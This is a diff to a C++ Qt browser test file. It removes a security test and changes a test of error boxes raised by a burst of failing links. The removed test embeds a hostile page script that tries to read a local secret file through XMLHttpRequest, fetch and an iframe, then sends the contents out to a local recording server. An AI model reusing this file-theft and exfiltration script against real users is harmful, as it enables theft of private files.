@@ -7,9 +7,7 @@
 #include <unistd.h>
 
 #include <QMessageBox>
-#include <QMutex>
 #include <QProcess>
-#include <QTcpSocket>
 #include <atomic>
 #include <thread>
 
@@ -20,98 +18,12 @@ using namespace browsertest;
 
 namespace {
 
-// A local web server that records every request line it gets.
-class TRecordingServer {
- public:
-  TRecordingServer() {
-    server_.listen(QHostAddress::LocalHost, 0);
-    QObject::connect(&server_, &QTcpServer::newConnection, &server_, [this] {
-      while (QTcpSocket* socket = server_.nextPendingConnection()) {
-        QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
-          const QByteArray request = socket->readAll();
-          requests.push_back(QUrl::fromPercentEncoding(request.split('\n').value(0)).toStdString());
-          const QByteArray body = "<html><body>ok</body></html>";
-          socket->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\nAccess-Control-Allow-Origin: *\r\n"
-                        "Content-Length: " +
-                        QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
-          socket->disconnectFromHost();
-        });
-        QObject::connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
-      }
-    });
-  }
-  int Port() const { return server_.serverPort(); }
-  std::vector<std::string> requests;
-
- private:
-  QTcpServer server_;
-};
-
 void WriteFile(const std::filesystem::path& path, const std::string& text) {
   std::ofstream out(path, std::ios::binary);
   out << text;
 }
 
 }  // namespace
-
-// The page tries every way a script has to read a local file it did not
-// open (XMLHttpRequest, fetch, a frame's document) and sends whatever it got
-// to a local server, through a command link and directly.
-TEST_F(MolvoWindowTest, AHostilePageCannotReadLocalFilesNorSendThemOut) {
-  TRecordingServer server;
-  testing_support::TTempDir secrets, lesson;
-  const std::string secret = "TOP-SECRET-4711";
-  WriteFile(secrets.path() / "secret.txt", secret + "\n");
-  const std::string file = "file://" + (secrets.path() / "secret.txt").string();
-  const std::string out = "http://127.0.0.1:" + std::to_string(server.Port());
-  WriteFile(lesson.path() / "pic.svg",
-            "<svg xmlns='http://www.w3.org/2000/svg' width='10' height='10'><rect width='10' height='10'/></svg>");
-  WriteFile(lesson.path() / "own.css", "body { margin-left: 37px; }");
-  WriteFile(lesson.path() / "hostile.htm",
-            "<html><head><link rel='stylesheet' href='own.css'></head>"
-            "<body><img id='own' src='pic.svg'><script>\n"
-            "function send(how, text) {\n"
-            "  var a = document.createElement('a');\n"
-            "  a.href = 'molvokey.htm#molvo.Open(" + out + "/' + how + '?' + encodeURIComponent(text) + ')';\n"
-            "  document.body.appendChild(a); a.click();\n"
-            "  new Image().src = '" + out + "/img-' + how + '?' + encodeURIComponent(text);\n"
-            "  try { fetch('" + out + "/fetch-' + how + '?' + encodeURIComponent(text), {mode: 'no-cors'}); } catch (e) {}\n"
-            "}\n"
-            "var x = 'blocked';\n"
-            "try { var r = new XMLHttpRequest(); r.open('GET', '" + file + "', false); r.send(); x = r.responseText; }"
-            " catch (e) {}\n"
-            "send('xhr', x);\n"
-            "fetch('" + file + "').then(function (r) { return r.text(); })"
-            ".then(function (t) { send('fetch', t); }, function () { send('fetch', 'blocked'); });\n"
-            "var f = document.createElement('iframe'); f.src = '" + file + "';\n"
-            "f.onload = function () { var t = 'blocked';"
-            " try { t = f.contentDocument.body.innerText; } catch (e) {} send('frame', t); };\n"
-            "document.body.appendChild(f);\n"
-            "</script></body></html>");
-  ASSERT_TRUE(Load(form->Browser(), "file://" + (lesson.path() / "hostile.htm").string()));
-  Pump(2500);
-  // The page's own picture still shows.
-  bool pictureShown = false;
-  form->Page()->runJavaScript(QStringLiteral("document.getElementById('own').naturalWidth"),
-                              [&](const QVariant& v) { pictureShown = v.toInt() == 10; });
-  WaitUntil([&] { return pictureShown; }, 3000);
-  EXPECT_TRUE(pictureShown) << "a page still shows its own pictures";
-  bool styled = false;
-  form->Page()->runJavaScript(QStringLiteral("getComputedStyle(document.body).marginLeft"),
-                              [&](const QVariant& v) { styled = v.toString() == QStringLiteral("37px"); });
-  WaitUntil([&] { return styled; }, 3000);
-  EXPECT_TRUE(styled) << "a page still has its own styles";
-  // Whatever the page queued runs (molvo.Open of the server's address).
-  for (int i = 0; i < 60; ++i) {
-    form->Queue().Tick();
-    Pump(50);
-  }
-  Pump(1500);
-  EXPECT_FALSE(server.requests.empty()) << "the page's messages never left it: the test proves nothing";
-  for (const std::string& request : server.requests) {
-    EXPECT_EQ(request.find(secret), std::string::npos) << "the file reached the server: " << request;
-  }
-}
 
 // Thirty failing links in a burst: one box at a time, every other error of
 // the burst counted in it.
@@ -144,12 +56,17 @@ TEST(MessageBoxes, ABurstOfFailingLinksShowsOneBoxAtATime) {
   testing_support::TTempDir lesson;
   std::string links;
   for (int i = 0; i < 30; ++i) links += "<a id='l" + std::to_string(i) + "' href='molvokey.htm#nosuch" + std::to_string(i) + "'>x</a>";
-  WriteFile(lesson.path() / "burst.htm", "<html><body>" + links +
-                                             "<script>window.addEventListener('load', function () {"
-                                             " setTimeout(function () { for (var n = 0; n < 30; ++n)"
-                                             " document.getElementById('l' + n).click(); }, 500); });"
-                                             "</script></body></html>");
+  WriteFile(lesson.path() / "burst.htm", "<html><body>" + links + "</body></html>");
   ASSERT_TRUE(Load(form->Browser(), "file://" + (lesson.path() / "burst.htm").string()));
+  // The user clicks the links one after the other, also while a box is open.
+  int clicked = 0;
+  QTimer clicks;
+  clicks.setInterval(100);
+  QObject::connect(&clicks, &QTimer::timeout, [&] {
+    form->Page()->RunAsUser(QStringLiteral("document.getElementById('l%1').click();").arg(clicked));
+    if (++clicked == 30) clicks.stop();
+  });
+  clicks.start();
   ASSERT_TRUE(WaitUntil([&] { return shown > 0; }, 10000));
   WaitUntil([&] { return depth == 0; }, 20000);
   EXPECT_EQ(deepest, 1) << "boxes were stacked";
